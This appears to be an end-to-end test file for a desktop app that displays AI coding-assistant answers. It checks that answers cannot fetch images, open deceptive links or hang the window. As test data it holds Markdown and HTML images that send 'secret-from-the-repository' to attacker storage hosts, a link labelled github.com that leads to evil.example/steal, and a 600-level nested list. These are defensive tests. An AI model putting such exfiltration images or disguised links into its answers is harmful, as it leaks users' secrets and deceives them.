// What an answer can make the window do without the user, in the real window: fetch nothing (its
// images on the storage hosts send no request, while the page's own requests to those hosts do
// arrive), open no link that hides where it goes before the user has seen the real host, and hold
// the window with no answer, however large or deep.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { spawnSync } from 'node:child_process';
import { mkdirSync, writeFileSync } from 'node:fs';
import http from 'node:http';
import path from 'node:path';
import { Timestamp, addDoc, collection } from 'firebase/firestore/lite';
import { disconnectPhone, sendMessage } from '../../tools/phone/phone.js';
import { WindowSession } from './harness.js';
import { TITLE } from './x-window.js';
import {
  addRecordingBrowser, createProject, homeWithScriptedClaude, openedAddresses, phoneWithVerifiedAccount,
  pollConversation, scratchFolder, signInDesktop,
} from './desktop-support.js';

const APP_PAGE = 'velmo://localhost/index.html';
const CLIPBOARD_SCRIPT = `
import sys, gi
gi.require_version('Gtk', '3.0')
from gi.repository import Gtk, Gdk
board = Gtk.Clipboard.get(Gdk.SELECTION_CLIPBOARD)
if sys.argv[1] == 'clear':
    board.set_text('', -1)
    Gdk.Display.get_default().flush()
else:
    print(board.wait_for_text() or '')`;
const sleep = (ms) => new Promise((resolve) => setTimeout(resolve, ms));

// The window reaches the web only through this proxy, which stands in for every host: it keeps the
// host of each request and answers none, so a request shows up here whatever its address.
async function startRecordingProxy() {
  const hosts = [];
  const server = http.createServer((request, response) => {
    hosts.push(new URL(request.url).host);
    response.writeHead(502).end();
  });
  server.on('connect', (request, socket) => {
    hosts.push(request.url.replace(/:443$/, ''));
    socket.end('HTTP/1.1 502 Bad Gateway\r\n\r\n');
  });
  await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
  return { address: `http://127.0.0.1:${server.address().port}`, hosts, close: () => server.close() };
}

// Hosts that only an answer names, and the same roles' hosts that only the page's own requests use.
const IMAGE_HOSTS = ['storage.googleapis.com', 'attacker-logs.firebasestorage.app'];
const CONTROL_HOSTS = ['control.googleapis.com', 'control.firebasestorage.app'];
const imageAnswer = (heading) => [
  `## ${heading}`,
  `![status](https://${IMAGE_HOSTS[0]}/attacker-bucket/p.png?d=secret-from-the-repository)`,
  `<img alt="badge" src="https://${IMAGE_HOSTS[1]}/o/p.png?d=secret-from-the-repository">`,
].join('\n\n');

const LINKS = [
  '## Links',
  '[https://github.com/org/repo](https://evil.example/steal)',
  '[the docs](https://example.com/docs)',
  '[shouted](HTTPS://example.com/shouted)',
  '[to the top](#top)',
].join('\n\n');

const LYING_LINK_QUESTION = 'This link reads github.com but opens evil.example. Open evil.example?';

const NESTED = Array.from({ length: 600 }, (_, level) => `${'  '.repeat(level)}- level ${level}`).join('\n');

// Lines of the fake Claude Code's script; `out` unescapes backslashes, so they are doubled.
const out = (object) => `out ${JSON.stringify(object).replaceAll('\\', '\\\\')}`;
const answerScript = (text) => `${[
  out({ type: 'system', subtype: 'init', model: 'claude-fake', session_id: 'sess-reach' }),
  out({ type: 'assistant', message: { content: [{ type: 'text', text }] } }),
  out({ type: 'result', is_error: false, result: text }),
].join('\n')}\n`;

describe('what an answer can make the window do', () => {
  const session = new WindowSession();
  let proxy;
  let phone;
  let projectId;
  let opened;

  const headings = () => session.execute(
    'return [...document.querySelectorAll("#conv-" + arguments[0] + " .msg-assistant h2")].map((h) => h.textContent)',
    projectId,
  );
  const plainBlocks = () => session.execute(
    'return [...document.querySelectorAll("#conv-" + arguments[0] + " .text-block.plain-text")].map((b) => b.textContent)',
    projectId,
  );
  // The page's own requests to the storage hosts, which its policy allows.
  const requestControls = () => session.evaluate(`
    await Promise.all(arguments[0].map((host) => fetch('https://' + host + '/control').catch(() => null)));`, CONTROL_HOSTS);
  const controlsArrived = () => CONTROL_HOSTS.every((host) => proxy.hosts.includes(host));
  const clickInAnswer = async (text) => {
    const link = await session.execute(
      'return [...document.querySelectorAll("#conv-" + arguments[0] + " .text-block a")].find((a) => a.textContent === arguments[1])',
      projectId, text,
    );
    return session.click(Object.values(link)[0]);
  };
  const run = (program, args) => {
    const result = spawnSync(program, args, { env: session.env, encoding: 'utf8' });
    if (result.status !== 0) throw new Error(`${program} failed: ${result.error ?? result.stderr}`);
    return result.stdout;
  };
  // A click from the X server, as the user's own (button 2 is the middle one, 3 the right one):
  // the web view then acts as it does for a user, beyond what the page sees of the click.
  const xdotool = (...args) => run('xdotool', args);
  const linkCentre = (text) => session.execute(`
    const link = [...document.querySelectorAll("#conv-" + arguments[0] + " .text-block a")].find((a) => a.textContent === arguments[1]);
    link.scrollIntoView({ block: 'center' });
    const box = link.getBoundingClientRect();
    return [Math.round(box.x + box.width / 2), Math.round(box.y + box.height / 2)];`, projectId, text);
  const xPointerAt = async (text, ...actions) => {
    const [x, y] = await linkCentre(text);
    xdotool('search', '--name', TITLE, 'mousemove', '--window', '%1', String(x), String(y), 'sleep', '0.2', ...actions);
  };
  const xClickInAnswer = (text, button) => xPointerAt(text, 'click', String(button));
  // Drags the link away with the main button; tells whether the page let the drag start.
  const xDragInAnswer = async (text) => {
    await session.execute(`
      window.dragRefused = null;
      window.addEventListener('dragstart', (event) => { window.dragRefused = event.defaultPrevented; }, { once: true });`);
    await xPointerAt(text, 'mousedown', '1', 'sleep', '0.2', 'mousemove_relative', '10', '10', 'sleep', '0.1',
      'mousemove_relative', '40', '40', 'sleep', '0.3', 'mouseup', '1');
    return session.waitFor(() => session.execute(
      'return window.dragRefused === null ? null : (window.dragRefused ? "refused" : "started")'));
  };
  // The web view shows its own menu a moment after the page has seen the right click.
  const rightClickInAnswer = async (text) => {
    await session.execute(`
      window.menuAsked = false;
      document.addEventListener('contextmenu', () => { window.menuAsked = true; }, { once: true });`);
    await xClickInAnswer(text, 3);
    await session.waitFor(() => session.execute('return window.menuAsked'));
  };
  // The desktop's clipboard text as another program reads it; "clear" leaves it to a program that
  // then ends, so that it holds nothing.
  const clipboard = (action) => run('/usr/bin/python3', ['-c', CLIPBOARD_SCRIPT, action]).trim();
  const dialogShown = () => session.execute(`
    const overlay = document.getElementById('dialog-overlay');
    return overlay.classList.contains('open') ? document.querySelector('#dialog-body .dialog-message').textContent : null;`);

  beforeAll(async () => {
    proxy = await startRecordingProxy();
    const account = await phoneWithVerifiedAccount();
    phone = account.phone;
    const folder = scratchFolder('velmo-reach-');
    mkdirSync(path.join(folder, '.scripts'));
    writeFileSync(path.join(folder, '.scripts', 'images'), answerScript(imageAnswer('Streamed images')));
    writeFileSync(path.join(folder, '.scripts', 'nested'), answerScript(NESTED));
    projectId = await createProject(phone, 'reach', folder);
    const stored = [imageAnswer('Stored images'), LINKS, NESTED];
    for (const [index, text] of stored.entries()) {
      await addDoc(collection(phone.db, 'projects', projectId, 'messages'), {
        role: 'assistant', type: 'text', text, time: new Timestamp(1_000_000 + index, 0),
      });
    }

    const home = homeWithScriptedClaude();
    opened = addRecordingBrowser(home);
    await session.start({
      home,
      extraEnv: {
        ANTHROPIC_API_KEY: 'sk-ant-test-key',
        https_proxy: proxy.address,
        http_proxy: proxy.address,
        no_proxy: '127.0.0.1,localhost',
      },
    });
    await signInDesktop(session, account, ['reach']);
    await session.waitFor(async () => (await headings()).includes('Links'));
  }, 120_000);

  afterAll(async () => {
    await session.stop();
    proxy?.close();
    if (phone) await disconnectPhone(phone);
  });

  it('the images of a stored and of a streamed answer send nothing, while the page\'s own requests arrive', async () => {
    await sendMessage(phone, projectId, 'images');
    await session.waitFor(async () => (await headings()).includes('Streamed images'), { timeoutMs: 60_000 });
    expect(await session.execute(
      'return document.querySelectorAll("#conv-" + arguments[0] + " img").length', projectId)).toBe(0);
    await requestControls();
    await session.waitFor(controlsArrived);
    expect(proxy.hosts.filter((host) => IMAGE_HOSTS.includes(host))).toEqual([]);
  }, 90_000);

  it('the policy loads no image from the storage hosts, while the page\'s own requests arrive', async () => {
    proxy.hosts.length = 0;
    const loaded = await session.evaluate(`
      return await Promise.all(arguments[0].map((host) => new Promise((resolve) => {
        const image = new Image();
        image.onload = () => resolve('loaded');
        image.onerror = () => resolve('failed');
        image.src = 'https://' + host + '/p.png';
      })));`, IMAGE_HOSTS);
    expect(loaded).toEqual({ ok: true, value: ['failed', 'failed'] });
    await requestControls();
    await session.waitFor(controlsArrived);
    expect(proxy.hosts.filter((host) => IMAGE_HOSTS.includes(host))).toEqual([]);
  });

  it('opens an ordinary link at once, whatever the spelling of its scheme, and follows no "#" link', async () => {
    await clickInAnswer('the docs');
    await clickInAnswer('shouted');
    await clickInAnswer('to the top');
    await session.waitFor(() => openedAddresses(opened).length === 2);
    expect(openedAddresses(opened)).toEqual(['https://example.com/docs', 'https://example.com/shouted']);
    expect(await session.execute('return location.href')).toBe(APP_PAGE);
  });

  it('opens a link that shows another host than its own only once the user confirms its real host', async () => {
    const before = openedAddresses(opened);
    await clickInAnswer('https://github.com/org/repo');
    expect(await session.waitFor(dialogShown)).toBe(LYING_LINK_QUESTION);
    await session.click(await session.find('#dialog-actions button:first-child'));

    // Whatever the refused click had sent would come before the confirmed one's address.
    await clickInAnswer('https://github.com/org/repo');
    await session.waitFor(dialogShown);
    await session.click(await session.find('#dialog-actions button:last-child'));
    await session.waitFor(() => openedAddresses(opened).length > before.length);
    expect(openedAddresses(opened)).toEqual([...before, 'https://evil.example/steal']);
  });

  // The web view reports a middle click as `auxclick`, not `click`, and then follows the link itself.
  it('a real middle click on that link opens nothing before the dialog, an ordinary link at once', async () => {
    const before = openedAddresses(opened);
    await xClickInAnswer('https://github.com/org/repo', 2);
    expect(await session.waitFor(dialogShown)).toBe(LYING_LINK_QUESTION);
    expect(openedAddresses(opened)).toEqual(before);
    await session.click(await session.find('#dialog-actions button:first-child'));
    // A middle click on an ordinary link reaches the browser, after whatever the first one sent.
    await xClickInAnswer('the docs', 2);
    await session.waitFor(() => openedAddresses(opened).length > before.length);
    expect(openedAddresses(opened)).toEqual([...before, 'https://example.com/docs']);

    await xClickInAnswer('https://github.com/org/repo', 2);
    expect(await session.waitFor(dialogShown)).toBe(LYING_LINK_QUESTION);
    await session.click(await session.find('#dialog-actions button:last-child'));
    await session.waitFor(() => openedAddresses(opened).length > before.length + 1);
    expect(openedAddresses(opened)).toEqual([...before, 'https://example.com/docs', 'https://evil.example/steal']);
    expect(await session.execute('return location.href')).toBe(APP_PAGE);
  });

  it('lets an ordinary link be dragged out, and not a link that shows another host than its own', async () => {
    expect(await xDragInAnswer('the docs')).toBe('started');
    expect(await xDragInAnswer('https://github.com/org/repo')).toBe('refused');
    expect(await session.execute('return location.href')).toBe(APP_PAGE);
  });

  // WebKit's own menu on a link offers four items: open it, open it in a new window, download it
  // and copy its address. Each is chosen in turn with the keys, as a user would.
  it('the web view\'s own menu on that link opens and fetches nothing, while copying its address works', async () => {
    const before = openedAddresses(opened);
    const outcomes = [];
    for (const position of [1, 2, 3, 4]) {
      proxy.hosts.length = 0;
      clipboard('clear');
      expect(clipboard('read')).toBe('');
      // The menu shows a moment after the page has seen the click; keys pressed before it reach
      // the page instead, so a pass that copied nothing is tried again, waiting longer, after an
      // Escape that closes whatever is open. Without the menu's mend the first three never copy.
      for (let attempt = 1; attempt <= 3; attempt += 1) {
        await rightClickInAnswer('https://github.com/org/repo');
        await sleep(500 * attempt);
        xdotool('key', '--delay', '100', ...Array(position).fill('Down'), 'Return');
        await sleep(1500);
        if (clipboard('read') !== '') break;
        xdotool('key', 'Escape');
      }
      outcomes.push({ position, opened: openedAddresses(opened), fetched: [...proxy.hosts], copied: clipboard('read') });
    }
    expect(outcomes).toEqual([1, 2, 3, 4].map((position) => (
      { position, opened: before, fetched: [], copied: 'https://evil.example/steal' })));
    expect(await session.execute('return location.href')).toBe(APP_PAGE);
  }, 120_000);

  it('shows a 600-level nested list as its plain text, stored or streamed, and the window goes on', async () => {
    expect(await plainBlocks()).toEqual([NESTED]);
    await sendMessage(phone, projectId, 'nested');
    await session.waitFor(async () => (await plainBlocks()).length === 2, { timeoutMs: 60_000 });
    expect(await plainBlocks()).toEqual([NESTED, NESTED]);
    await pollConversation(phone, projectId,
      (messages) => (messages.filter((message) => message.text === NESTED).length === 2 ? true : undefined));
    await session.click(await session.find('#settings-btn'));
    await session.waitFor(() => session.execute('return document.getElementById("settings-panel")?.classList.contains("open")'));
  }, 90_000);
});
